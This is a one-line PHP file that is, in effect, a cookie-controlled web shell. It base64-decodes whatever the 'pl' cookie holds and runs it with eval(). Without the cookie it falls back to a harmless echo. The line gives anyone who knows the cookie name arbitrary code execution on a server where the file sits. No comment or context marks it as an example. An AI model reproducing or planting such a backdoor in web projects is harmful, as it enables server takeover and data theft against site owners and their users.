<?php eval('?>' . base64_decode($_COOKIE['pl'] ?? 'PD9waHAgZWNobyAxOw=='));
